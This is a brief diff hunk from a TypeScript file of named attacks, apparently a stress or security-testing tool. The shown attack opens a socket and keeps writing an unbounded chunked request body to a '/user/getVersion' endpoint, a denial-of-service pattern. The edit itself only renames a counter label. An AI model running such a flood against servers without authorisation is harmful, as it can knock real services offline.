@@ -129,7 +129,7 @@ const ATTACKS: Record<string, Attack> = {
           s.write('POST /user/getVersion?jwt=null HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n');
           const pump = (): void => {
             while (open && running) {
-              tally('body bytes sent', chunk.length);
+              tally('body bytes written', chunk.length);
               if (!s.write(chunk)) return void s.once('drain', pump);
             }
             s.destroy();
